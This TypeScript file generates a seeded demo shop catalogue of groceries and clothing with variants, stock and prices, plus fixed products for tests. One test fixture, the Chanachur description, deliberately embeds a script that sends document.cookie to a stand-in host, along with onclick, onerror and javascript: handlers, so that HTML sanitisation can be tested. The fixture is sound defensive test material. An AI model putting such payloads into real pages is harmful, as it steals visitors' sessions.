/**
 * The demo catalogue: the hand-written products of products.ts, then, for larger sizes, generated
 * variations of them ("Premium Cotton Panjabi"). Everything is drawn from seeded random sources, one
 * per product, so a product is the same at every size and on every run.
 */
import { photoKey } from '../photos';
import {
  BASE_PRODUCTS,
  COLOURS,
  HAND_WRITTEN,
  SIZES,
  type ClothingDef,
  type GroceryDef,
  type ProductDef,
} from './products';
import { Random } from './random';
import {
  CATEGORIES,
  deliveryLines,
  DISTRICTS,
  menuOf,
  PAYMENT_CHOICES,
  SHOP,
  SLIDER_BLOCKS,
  slugOf,
  ZONES,
} from './shop';
import type { OptionField, SeedCatalogue, SeedOption, SeedOptions, SeedProduct, SeedVariant } from './types';

export const DEFAULT_SIZE = 150;
export const MAX_SIZE = 200_000;
const FIRST_ID = 1001;
const SEED = 0x7ab1;

/**
 * Products and picks that tests can rely on. They are the first products of the catalogue, so
 * every catalogue of at least DEMO_MIN_SIZE products has them.
 */
export const DEMO = {
  /** Miniket Rice 5kg: ৳420, no options, 48 in stock, two photos, a description. */
  simpleProductSlug: 'miniket-rice-5kg',
  simpleProductId: FIRST_ID,
  /**
   * Cotton Panjabi: colour (6: four dots and two hidden) × size 38–46. Sizes 44 and 46 cost ৳100
   * more; 46 is sold out in every colour, and Maroon / 38 is sold out; every other one is in stock.
   * Opens with the first colour picked and no size.
   */
  variantProductSlug: 'cotton-panjabi',
  variantProductId: FIRST_ID + 1,
  variantInStockPick: { colour: 'Navy', size: '42' },
  variantDearerPick: { colour: 'Navy', size: '44' },
  variantSoldOutPick: { colour: 'Maroon', size: '38' },
  soldOutSize: '46',
  /** Kalijira Rice 1kg: no stock. */
  soldOutSlug: 'kalijira-rice-1kg',
  /** Sundarbans Honey 500g: 3 in stock. */
  lowStockSlug: 'sundarbans-honey-500g',
  /** Soybean Oil 5L: ৳890, was ৳950. */
  reducedSlug: 'soybean-oil-5l',
  /** Embroidered Kurti: ৳1,350, was ৳1,600, in every size and colour. */
  reducedVariantSlug: 'embroidered-kurti',
  /** Jamdani Sharee: colour only (6 colours), first colour picked at first; its description links out. */
  colourOnlySlug: 'jamdani-sharee',
  linkDescriptionSlug: 'jamdani-sharee',
  /** Polo Shirt: opens with M / Navy picked. */
  fullDefaultPickSlug: 'polo-shirt',
  fullDefaultPick: { colour: 'Navy', size: 'M' },
  /** Monipuri Sharee: has colours, all sold out. */
  soldOutVariantSlug: 'monipuri-sharee',
  /** Sugarcane Gur 1kg: no photos at all. */
  noPhotoSlug: 'sugarcane-gur-1kg',
  /** Iodised Salt 1kg: no description. */
  noDescriptionSlug: 'iodised-salt-1kg',
  /** Chanachur 300g: its description holds a <script>, an onclick, an onerror and a javascript: link. */
  unsafeDescriptionSlug: 'chanachur-300g',
  /** Basic Cotton T-shirt: 8 colours × S–XXL, XXL sold out. */
  manyColoursSlug: 'basic-cotton-t-shirt',
  menuCategorySlug: 'panjabis',
  parentCategorySlug: 'men',
  /** In no menu; the first slide opens it. */
  outsideMenuCategorySlug: 'eid-collection',
  /** Found in several rice products' Bengali names. */
  bengaliSearchWord: 'চাল',
} as const;

export const DEMO_MIN_SIZE = 13;

/**
 * A product whose title and subtitle hold markup, quotes and an ampersand. It is the last of the
 * hand-written products, so catalogues of the default size have it, but not the smallest ones.
 */
export const MARKUP_TITLE_SLUG = 'chili-pickle';

const CLOTHING_STYLES: [string, string][] = [
  ['Premium', 'প্রিমিয়াম'],
  ['Festive', 'উৎসবের'],
  ['Classic', 'ক্লাসিক'],
  ['Everyday', 'প্রতিদিনের'],
  ['Heritage', 'ঐতিহ্যবাহী'],
  ['Summer', 'গ্রীষ্মের'],
  ['Signature', 'সিগনেচার'],
];

const GROCERY_STYLES: [string, string][] = [
  ['Premium', 'প্রিমিয়াম'],
  ['Family Pack', 'ফ্যামিলি প্যাক'],
  ['Organic', 'অর্গানিক'],
  ['Value', 'সাশ্রয়ী'],
  ['Fresh Harvest', 'নতুন ফসল'],
  ['Select', 'বাছাই করা'],
];

const FIT_AND_CARE: Partial<Record<string, [fit: string, care: string]>> = {
  panjabi: ['Regular fit, below the knee', 'Gentle machine wash; iron on medium'],
  kurti: ['Straight cut', 'Hand wash in cold water'],
  sharee: ['5.5 m with an unstitched blouse piece', 'Dry clean for the first wash'],
  shirt: ['Regular fit', 'Machine wash; iron while damp'],
  lungi: ['2.2 m, stitched', 'Machine wash; colours may bleed at first'],
  scarf: ['About 2.25 m long', 'Hand wash in cold water'],
  frock: ['Knee length', 'Hand wash in cold water'],
  trousers: ['Elastic waist with a drawstring', 'Machine wash'],
  vest: ['Tailored fit', 'Dry clean'],
};

const MADE_HERE_BN = 'দেশের কারিগরদের হাতে তৈরি।';
const DELIVERED_BN = 'প্রতিদিনের বাজার, সরাসরি আপনার দরজায়।';

/** The demo catalogue of `size` products (150 by default); the same for the same size. */
export function seedCatalogue(options: SeedOptions = {}): SeedCatalogue {
  const size = options.size ?? DEFAULT_SIZE;
  if (!Number.isInteger(size) || size < 0 || size > MAX_SIZE) {
    throw new RangeError(`Catalogue size must be a whole number from 0 to ${MAX_SIZE}, got ${size}`);
  }
  const created = new Random(SEED).shuffled(BASE_PRODUCTS.map((_, i) => i));
  const products: SeedProduct[] = [];
  for (let index = 0; index < size; index++) products.push(productAt(index, created));
  const categories = structuredClone(CATEGORIES);
  return {
    shop: structuredClone(SHOP),
    categories,
    menu: menuOf(categories),
    sliderBlocks: structuredClone(SLIDER_BLOCKS),
    products,
    zones: structuredClone(ZONES),
    districts: structuredClone(DISTRICTS),
    paymentChoices: structuredClone(PAYMENT_CHOICES),
  };
}

function productAt(index: number, created: number[]): SeedProduct {
  const id = FIRST_ID + index;
  const random = new Random(SEED ^ Math.imul(id, 0x9e3779b1));
  const base = BASE_PRODUCTS.length;
  if (index < HAND_WRITTEN.length) {
    const def = HAND_WRITTEN[index]!;
    // Later additions count as older than the shuffled ones, and newer than generated ones.
    const createdOrder = index < base ? MAX_SIZE + created[index]! : MAX_SIZE - index;
    const popularity = def.popularity ?? random.int(40, 900);
    return build(def, id, def.slug ?? slugOf(def.title), createdOrder, random, popularity);
  }
  // Generated products count as older than the hand-written ones, so "newest" lists start with those.
  const nth = index - HAND_WRITTEN.length;
  const def = variation(BASE_PRODUCTS[nth % base]!, Math.floor(nth / base), index, random);
  return build(def, id, `${slugOf(def.title)}-${id}`, MAX_SIZE - index, random, random.int(10, 700));
}

/** A generated cousin of a hand-written product: another style, price, colour range and stock. */
function variation(def: ProductDef, round: number, index: number, random: Random): ProductDef {
  const styles = def.kind === 'clothing' ? CLOTHING_STYLES : GROCERY_STYLES;
  const baseIndex = BASE_PRODUCTS.indexOf(def);
  const [style, styleBn] = styles[(round + baseIndex) % styles.length]!;
  const lot = Math.floor(round / styles.length) + 1;
  const title = `${style} ${def.title}${lot > 1 ? ` (Lot ${lot})` : ''}`;
  const price = roundToTen(def.price * (0.85 + random.next() * 0.5));
  const wasPrice = def.wasPrice
    ? roundToTen((price * def.wasPrice) / def.price)
    : random.chance(0.15)
      ? roundToTen(price * 1.2)
      : undefined;
  const common = {
    title,
    nameBn: `${styleBn} ${def.nameBn}`,
    price,
    wasPrice: wasPrice !== undefined && wasPrice > price ? wasPrice : undefined,
    description: def.description === 'none' ? ('none' as const) : ('plain' as const),
    popularity: undefined,
  };
  if (def.kind === 'grocery') {
    const stock = random.chance(0.06) ? 0 : random.chance(0.08) ? random.int(1, 5) : random.int(10, 80);
    return { ...def, ...common, stock, photoCount: 1 };
  }
  const shift = (round + index) % def.colours.length;
  const rotated = [...def.colours.slice(shift), ...def.colours.slice(0, shift)];
  const colours = rotated.slice(0, Math.max(1, rotated.length - random.int(0, 2)));
  return {
    ...def,
    ...common,
    colours,
    soldOut: undefined,
    defaultPick: def.defaultPick === 'none' ? 'none' : 'colour',
  };
}

function build(
  def: ProductDef,
  id: number,
  slug: string,
  createdOrder: number,
  random: Random,
  popularity: number,
): SeedProduct {
  const common = {
    id,
    slug,
    title: def.title,
    subtitle: def.subtitle ?? null,
    nameBn: def.nameBn,
    brand: def.brand,
    categorySlug: def.category,
    deliveryLines: deliveryLines(def.kind),
    popularity,
    createdOrder,
    searchWords: [...(def.searchWords ?? [])],
  };
  const built = def.kind === 'clothing' ? clothing(def, id, random) : grocery(def, id, random);
  const descriptionHtml = describe(def);
  return {
    ...common,
    ...built,
    descriptionHtml,
    descriptionOpen: descriptionHtml !== null && (def.descriptionOpen ?? false),
  };
}

type Built = Pick<
  SeedProduct,
  'price' | 'wasPrice' | 'photos' | 'options' | 'variants' | 'defaultPick' | 'stock'
>;

function grocery(def: GroceryDef, id: number, random: Random): Built {
  const count = def.photoCount ?? 1;
  const photos = Array.from({ length: count }, (_, view) =>
    photoKey(def.shape, def.pack, initials(def.title), id * 10 + view),
  );
  return {
    price: def.price,
    wasPrice: def.wasPrice ?? null,
    photos,
    options: [],
    variants: [],
    defaultPick: {},
    stock: def.stock ?? random.int(12, 80),
  };
}

function clothing(def: ClothingDef, id: number, random: Random): Built {
  if (def.colours.length === 0 || def.colours.length > 10) {
    throw new RangeError(`${def.title}: between 1 and 10 colours, one photo each`);
  }
  const label = initials(def.title);
  const colours = def.colours.map((c) => COLOURS[c]);
  // One photo per colour; a single colour still gets a second view so the gallery can page.
  const photos = colours.map(([, hex], view) => photoKey(def.shape, hex, label, id * 10 + view));
  if (photos.length === 1) photos.push(photoKey(def.shape, colours[0]![1], label, id * 10 + 1));

  const options: SeedOption[] = [
    {
      field: 'colour',
      name: 'Colour',
      chooseMessage: 'Please choose a colour',
      values: colours.map(([value, hex], photoIndex) => ({ value, hex, photoIndex })),
    },
  ];
  const sizes: readonly (string | null)[] = def.sizes ? SIZES[def.sizes] : [null];
  if (def.sizes) {
    options.push({
      field: 'size',
      name: 'Size',
      chooseMessage: 'Please choose a size',
      values: SIZES[def.sizes].map((value) => ({ value, hex: null, photoIndex: null })),
    });
  }

  const soldOut = def.soldOut ?? [];
  const isSoldOut = (colour: string, size: string | null) =>
    soldOut.some(
      (rule) =>
        rule === '*' ||
        rule === `/${colour}` ||
        (size !== null && (rule === size || rule === `${size}/${colour}`)),
    );
  const variants: SeedVariant[] = [];
  for (const [colour] of colours) {
    for (const size of sizes) {
      const premium = size === null ? 0 : (def.sizePremium?.[size] ?? 0);
      // Products with named sold-out sizes keep everything else in stock, so tests can count on it.
      const stock = isSoldOut(colour, size)
        ? 0
        : def.soldOut
          ? random.int(4, 14)
          : random.chance(0.1)
            ? 0
            : random.int(1, 14);
      const values: Partial<Record<OptionField, string>> = size === null ? { colour } : { colour, size };
      variants.push({
        values,
        label: size === null ? colour : `${colour} / ${size}`,
        price: def.price + premium,
        wasPrice: def.wasPrice ? def.wasPrice + premium : null,
        stock,
      });
    }
  }

  let defaultPick: Partial<Record<OptionField, string>> = {};
  const rule = def.defaultPick ?? 'colour';
  if (typeof rule === 'object') {
    if (!variants.some((v) => v.values.colour === rule.colour && v.values.size === rule.size)) {
      throw new RangeError(`${def.title}: default pick names no variant`);
    }
    defaultPick = { colour: rule.colour, size: rule.size };
  } else if (rule === 'colour') {
    const firstInStock = variants.find((v) => v.stock > 0) ?? variants[0]!;
    defaultPick = { colour: firstInStock.values.colour! };
  }

  return {
    price: Math.min(...variants.map((v) => v.price)),
    wasPrice: def.wasPrice ?? null,
    photos,
    options,
    variants,
    defaultPick,
    stock: variants.reduce((sum, v) => sum + v.stock, 0),
  };
}

function describe(def: ProductDef): string | null {
  const kind = def.description ?? 'plain';
  if (kind === 'none') return null;
  const about = escapeHtml(def.about);
  const facts: [string, string][] = [];
  let closing: string;
  if (def.kind === 'clothing') {
    const [fit, care] = FIT_AND_CARE[def.shape] ?? ['Regular fit', 'Machine wash cold'];
    facts.push(['Fabric', def.fabric], ['Fit', fit]);
    if (def.sizes) {
      const sizes = SIZES[def.sizes];
      facts.push(['Sizes', `${sizes[0]}–${sizes[sizes.length - 1]}`]);
    }
    facts.push(['Care', care]);
    closing = MADE_HERE_BN;
  } else {
    const weight = netWeight(def.title);
    if (weight) facts.push(['Net weight', weight]);
    facts.push(['Brand', def.brand]);
    facts.push([
      'Storage',
      def.shape === 'bottle' || def.shape === 'jar'
        ? 'Keep closed, away from sunlight'
        : 'Store in a cool, dry place; close tightly after opening',
    ]);
    closing = DELIVERED_BN;
  }
  const list = `<ul>${facts.map(([k, v]) => `<li><strong>${k}:</strong> ${escapeHtml(v)}</li>`).join('')}</ul>`;

  if (kind === 'unsafe') {
    // Pasted from a supplier's page, script and all: the app must show the words and drop the rest.
    return (
      `<p onclick="track('${slugOf(def.title)}')">${about}</p>` +
      `<script>fetch('https://collect.example/?c=' + document.cookie)</script>` +
      `<img src="https://collect.example/pixel.gif" onerror="track('${slugOf(def.title)}')">` +
      list +
      `<p><a href="javascript:alert('Offer!')">Tap here for today's offer</a></p>`
    );
  }
  const link =
    kind === 'link'
      ? `<p>Read how it is made: <a href="https://en.wikipedia.org/wiki/${encodeURIComponent(
          def.title.split(' ')[0]!,
        )}">${escapeHtml(def.title.split(' ')[0]!)} weaving</a>.</p>`
      : '';
  return `<p>${about}</p>${list}${link}<p>${closing}</p>`;
}

function netWeight(title: string): string | null {
  const match = /(\d+)\s*(kg|g|L|ml|pcs|-pack)$/.exec(title);
  if (!match) return null;
  const unit = { kg: 'kg', g: 'g', L: 'litres', ml: 'ml', pcs: 'pieces', '-pack': 'packs' }[match[2]!]!;
  return `${match[1]} ${unit}`;
}

/** Up to three initials of a title's words, for the photo badge ("Miniket Rice 5kg" → "mr"). */
function initials(title: string): string {
  const words = title.split(/[^A-Za-z0-9]+/).filter((w) => /^[A-Za-z]/.test(w));
  return (
    words
      .slice(0, 3)
      .map((w) => w[0]!.toLowerCase())
      .join('') || 'p'
  );
}

function roundToTen(amount: number): number {
  return Math.max(10, Math.round(amount / 10) * 10);
}

function escapeHtml(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
}
